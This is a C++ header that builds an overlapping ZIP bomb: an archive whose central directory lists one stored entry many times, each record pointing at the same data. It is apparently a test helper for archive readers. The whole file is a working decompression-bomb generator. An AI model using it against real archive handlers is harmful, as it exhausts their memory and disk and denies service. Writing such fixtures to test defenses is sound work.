// A ZIP archive whose central directory lists one stored entry many times,
// every listing pointing at the same data: an archive of count entries of
// data.size() bytes each that holds the data once, the way an overlapping
// ZIP bomb is made. Written by hand, since no ZIP library writes one.
#pragma once

#include <cstdint>
#include <string>

namespace overlapping {

inline void put(std::string& out, std::uint32_t value, int bytes) {
  for (int i = 0; i < bytes; ++i) out += static_cast<char>((value >> (8 * i)) & 0xFF);
}

inline std::uint32_t crc32(const std::string& data) {
  std::uint32_t crc = 0xFFFFFFFF;
  for (char c : data) {
    crc ^= static_cast<unsigned char>(c);
    for (int k = 0; k < 8; ++k) crc = (crc >> 1) ^ (0xEDB88320 & (0 - (crc & 1)));
  }
  return ~crc;
}

// The fields that the local header and each central directory record share:
// version needed, flags, method (stored), time, date, CRC, both sizes, name length.
inline void common(std::string& out, const std::string& name, const std::string& data, std::uint32_t crc) {
  put(out, 20, 2);
  put(out, 0, 2);
  put(out, 0, 2);
  put(out, 0, 2);
  put(out, 0x21, 2);
  put(out, crc, 4);
  put(out, static_cast<std::uint32_t>(data.size()), 4);
  put(out, static_cast<std::uint32_t>(data.size()), 4);
  put(out, static_cast<std::uint32_t>(name.size()), 2);
}

}  // namespace overlapping

inline std::string overlapping_zip(const std::string& name, const std::string& data, int count) {
  using namespace overlapping;
  const std::uint32_t crc = crc32(data);
  std::string zip;
  put(zip, 0x04034B50, 4);  // the local header and the data, once
  common(zip, name, data, crc);
  put(zip, 0, 2);  // no extra field
  zip += name + data;
  const auto directory = static_cast<std::uint32_t>(zip.size());
  for (int i = 0; i < count; ++i) {
    put(zip, 0x02014B50, 4);
    put(zip, 20, 2);  // made by
    common(zip, name, data, crc);
    put(zip, 0, 2);  // extra field
    put(zip, 0, 2);  // comment
    put(zip, 0, 2);  // disk
    put(zip, 0, 2);  // internal attributes
    put(zip, 0, 4);  // external attributes
    put(zip, 0, 4);  // the local header's offset: the same for every entry
    zip += name;
  }
  const auto size = static_cast<std::uint32_t>(zip.size()) - directory;
  put(zip, 0x06054B50, 4);  // the end record
  put(zip, 0, 2);
  put(zip, 0, 2);
  put(zip, static_cast<std::uint32_t>(count), 2);
  put(zip, static_cast<std::uint32_t>(count), 2);
  put(zip, size, 4);
  put(zip, directory, 4);
  put(zip, 0, 2);
  return zip;
}
